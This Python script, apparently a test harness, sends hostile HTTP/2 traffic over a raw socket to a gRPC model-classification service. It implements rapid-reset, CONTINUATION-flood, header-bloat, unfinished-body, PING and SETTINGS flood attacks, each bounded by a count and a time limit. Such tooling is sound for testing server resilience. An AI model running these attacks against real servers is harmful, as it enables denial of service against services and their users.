#!/usr/bin/python3
"""HTTP/2 abuse as one hostile client sends it, over a plain socket.

Frames come from hyperframe and header blocks from hpack (both of
python3-h2), written straight to the socket, so the client can do what a
well-behaved HTTP/2 stack refuses: reset every stream at once, never read,
never finish a body, or send frames without end. Every attack is bounded by
a count and a time limit.

  h2_attacks.py ATTACK --target HOST:PORT [--count N] [--seconds S]
                [--hold S] [--read-every N] [--rate R] [--reconnect] [--source ADDR]
                [--ack-settings]

Prints one line of key=value pairs: what was sent, how often the client
connected, and which frames it saw from the server.
"""

import argparse
import socket
import sys
import time

import h2.config
import h2.connection
import hpack
from hyperframe.frame import (ContinuationFrame, DataFrame, Frame, GoAwayFrame, HeadersFrame, PingFrame,
                              RstStreamFrame, SettingsFrame)

# A LoadedModelList of one model, {models: [{id: "gpt-4o"}]}, as
# `protoc --encode=modelservice.LoadedModelList` writes it.
ONE_MODEL = bytes.fromhex("0a080a066770742d346f")
CLASSIFY = "/modelservice.ModelClassificationService/ClassifyModels"
CANCEL = 0x8


def grpc_message(payload, declared=None):
    """The gRPC length-prefixed framing of one uncompressed message."""
    length = len(payload) if declared is None else declared
    return b"\x00" + length.to_bytes(4, "big") + payload


def thousand_models():
    """A LoadedModelList of 1 000 models: the repeated field written 1 000 times."""
    return ONE_MODEL * 1000


class Connection:
    """One client connection: the preface, frames out, frames counted in."""

    def __init__(self, target, stats, source=None, ack_settings=False):
        host, port = target.rsplit(":", 1)
        self.authority = target
        self.sock = socket.create_connection((host, int(port)), timeout=5,
                                             source_address=(source, 0) if source else None)
        self.sock.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
        self.encoder = hpack.Encoder()
        self.next_stream = 1
        self.inbound = b""
        self.goaway = False
        self.stats = stats
        stats["connections"] += 1
        # The client preface and SETTINGS exactly as h2 writes them.
        preface = h2.connection.H2Connection(h2.config.H2Configuration(client_side=True))
        preface.initiate_connection()
        self.sock.sendall(preface.data_to_send())
        if ack_settings:
            # As an HTTP/2 stack does: the server's SETTINGS, among them its
            # stream limit, apply once acknowledged.
            self.sock.recv(65536)
            self.sock.sendall(SettingsFrame(0, flags=["ACK"]).serialize())

    def stream_id(self):
        sid = self.next_stream
        self.next_stream += 2
        return sid

    def call_headers(self, path=CLASSIFY, extra=()):
        return [(":method", "POST"), (":scheme", "http"), (":path", path), (":authority", self.authority),
                ("content-type", "application/grpc"), ("te", "trailers")] + list(extra)

    def call_block(self):
        """The header block of a plain call. Once HPACK has indexed every
        field, the block is the same few bytes for each call, so it is kept."""
        if hasattr(self, "_call_block"):
            return self._call_block
        block = self.encoder.encode(self.call_headers())
        # The first block taught the server's table every field; from the
        # second on, the block only refers to them.
        if getattr(self, "_blocks_sent", 0) == 1:
            self._call_block = block
        self._blocks_sent = getattr(self, "_blocks_sent", 0) + 1
        return block

    def headers_frame(self, sid, headers=None, end_stream=False):
        block = self.call_block() if headers is None else self.encoder.encode(headers)
        frame = HeadersFrame(sid, data=block)
        frame.flags.add("END_HEADERS")
        if end_stream:
            frame.flags.add("END_STREAM")
        return frame.serialize()

    def send(self, data, deadline):
        # A server that stops reading holds the send; the time limit ends it.
        self.sock.settimeout(max(0.1, deadline - time.monotonic()))
        self.sock.sendall(data)
        self.stats["bytes_sent"] += len(data)

    def drain(self):
        """Reads what has arrived, without waiting and for at most 0.5 s, and
        counts its frames."""
        self.sock.setblocking(False)
        until = time.monotonic() + 0.5
        try:
            while time.monotonic() < until:
                try:
                    chunk = self.sock.recv(1 << 20)
                except (BlockingIOError, InterruptedError):
                    break
                if not chunk:
                    raise ConnectionResetError("closed by the server")
                self.stats["bytes_read"] += len(chunk)
                self.inbound += chunk
        finally:
            self.sock.settimeout(5)
        at = 0
        while len(self.inbound) - at >= 9:
            frame, length = Frame.parse_frame_header(memoryview(self.inbound)[at:at + 9])
            if len(self.inbound) - at < 9 + length:
                break
            name = type(frame).__name__
            self.stats["in_" + name] = self.stats.get("in_" + name, 0) + 1
            if isinstance(frame, GoAwayFrame):
                self.goaway = True
            at += 9 + length
        self.inbound = self.inbound[at:]

    def close(self):
        try:
            self.sock.close()
        except OSError:
            pass


def rapid_reset(conn, i, body=grpc_message(ONE_MODEL)):
    sid = conn.stream_id()
    data = DataFrame(sid, data=body)
    data.flags.add("END_STREAM")
    return (conn.headers_frame(sid) + data.serialize() + RstStreamFrame(sid, CANCEL).serialize())


def pipelined(conn, i, body=grpc_message(ONE_MODEL)):
    sid = conn.stream_id()
    data = DataFrame(sid, data=body)
    data.flags.add("END_STREAM")
    return conn.headers_frame(sid) + data.serialize()


def unread_large(conn, i, body=grpc_message(thousand_models())):
    return pipelined(conn, i, body)


def unfinished_body(conn, i):
    # The message says 1 000 bytes and 10 come; the stream is never ended.
    sid = conn.stream_id()
    return conn.headers_frame(sid) + DataFrame(
        sid, data=grpc_message(ONE_MODEL, declared=1000)).serialize()


def large_headers(conn, i):
    # One 15 000-byte value per stream, fresh each time so that HPACK cannot
    # index it away.
    sid = conn.stream_id()
    value = (("%08d" % i) * 1875)
    block = conn.encoder.encode(conn.call_headers(extra=[("x-pad", value)]), huffman=False)
    frame = HeadersFrame(sid, data=block)
    frame.flags.add("END_HEADERS")
    frame.flags.add("END_STREAM")
    return frame.serialize()


def many_headers(conn, i):
    # 500 distinct small headers per stream, each new to the HPACK table.
    sid = conn.stream_id()
    # Never indexed: each is new to the server all the same, and the client
    # spends no time on a table of its own.
    extra = [hpack.NeverIndexedHeaderTuple("x-h%d" % k, "%d-%d" % (i, k)) for k in range(500)]
    block = conn.encoder.encode(conn.call_headers(extra=extra), huffman=False)
    # The block is larger than one frame: HEADERS, then CONTINUATION.
    pieces = [block[k:k + 16000] for k in range(0, len(block), 16000)]
    out = HeadersFrame(sid, data=pieces[0])
    if len(pieces) == 1:
        out.flags.add("END_HEADERS")
    data = out.serialize()
    for n, piece in enumerate(pieces[1:], 1):
        cont = ContinuationFrame(sid, data=piece)
        if n == len(pieces) - 1:
            cont.flags.add("END_HEADERS")
        data += cont.serialize()
    return data


class ContinuationChain:
    """One HEADERS frame, then CONTINUATION frames that never end the block:
    each carries 100 new headers of 100 bytes."""

    def __init__(self):
        self.sid = None

    def __call__(self, conn, i):
        if self.sid is None or conn.stats["connections"] != self.connection:
            self.connection = conn.stats["connections"]
            self.sid = conn.stream_id()
            return HeadersFrame(self.sid, data=conn.encoder.encode(conn.call_headers())).serialize()
        block = hpack.Encoder().encode(
            [hpack.NeverIndexedHeaderTuple("x-c%d-%d" % (i, k), "v" * 90) for k in range(100)], huffman=False)
        return ContinuationFrame(self.sid, data=block).serialize()


def ping(conn, i):
    return PingFrame(0, opaque_data=i.to_bytes(8, "big")).serialize()


def settings(conn, i):
    # A change of the initial window each time, so every frame needs work
    # and an acknowledgement.
    return SettingsFrame(0, settings={SettingsFrame.INITIAL_WINDOW_SIZE: 65535 + (i % 1000)}).serialize()


ATTACKS = {
    "rapid-reset": rapid_reset,
    "pipeline": pipelined,
    "unread-large": unread_large,
    "unfinished-body": unfinished_body,
    "large-headers": large_headers,
    "many-headers": many_headers,
    "continuation": None,  # one per run, see main
    "ping": ping,
    "settings": settings,
}


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    parser.add_argument("attack", choices=sorted(ATTACKS))
    parser.add_argument("--target", required=True)
    parser.add_argument("--count", type=int, default=150000, help="units sent in all")
    parser.add_argument("--seconds", type=float, default=60, help="stop sending after this long")
    parser.add_argument("--hold", type=float, default=5, help="seconds to keep the connection afterwards")
    parser.add_argument("--read-every", type=int, default=0, help="read what arrived every N units (0: never)")
    parser.add_argument("--batch", type=int, default=100, help="units per write")
    parser.add_argument("--rate", type=float, default=0, help="at most this many units a second (0: as fast as it can)")
    parser.add_argument("--reconnect", action="store_true", help="connect again when the server ends it")
    parser.add_argument("--source", help="local address to connect from, such as 127.0.0.2: another client")
    parser.add_argument("--ack-settings", action="store_true", help="acknowledge the server's SETTINGS at the start")
    args = parser.parse_args()

    unit = ContinuationChain() if args.attack == "continuation" else ATTACKS[args.attack]
    stats = {"connections": 0, "bytes_sent": 0, "bytes_read": 0, "send_errors": 0}
    start = time.monotonic()
    deadline = start + args.seconds
    conn = Connection(args.target, stats, args.source, args.ack_settings)
    sent = 0
    batch = []
    while sent < args.count and time.monotonic() < deadline:
        batch.append(unit(conn, sent))
        sent += 1
        if len(batch) < args.batch and sent < args.count:
            continue
        try:
            conn.send(b"".join(batch), deadline)
            if args.read_every and sent % args.read_every < args.batch:
                conn.drain()
        except socket.timeout:
            stats["stalled"] = 1
            break
        except OSError:
            stats["send_errors"] += 1
            conn.goaway = True
        batch = []
        if args.rate:
            time.sleep(max(0.0, start + sent / args.rate - time.monotonic()))
        if conn.goaway:
            conn.close()
            if not args.reconnect:
                break
            conn = Connection(args.target, stats, args.source, args.ack_settings)
    stats["sent"] = sent
    stats["send_seconds"] = round(time.monotonic() - start, 2)
    # Keep the connection, reading nothing, as an attacker that just waits.
    hold_end = time.monotonic() + args.hold
    while time.monotonic() < hold_end:
        time.sleep(0.1)
    try:
        conn.drain()
    except OSError:
        stats["closed_by_server"] = 1
    conn.close()
    print(" ".join("%s=%s" % (k, v) for k, v in sorted(stats.items())), flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main())
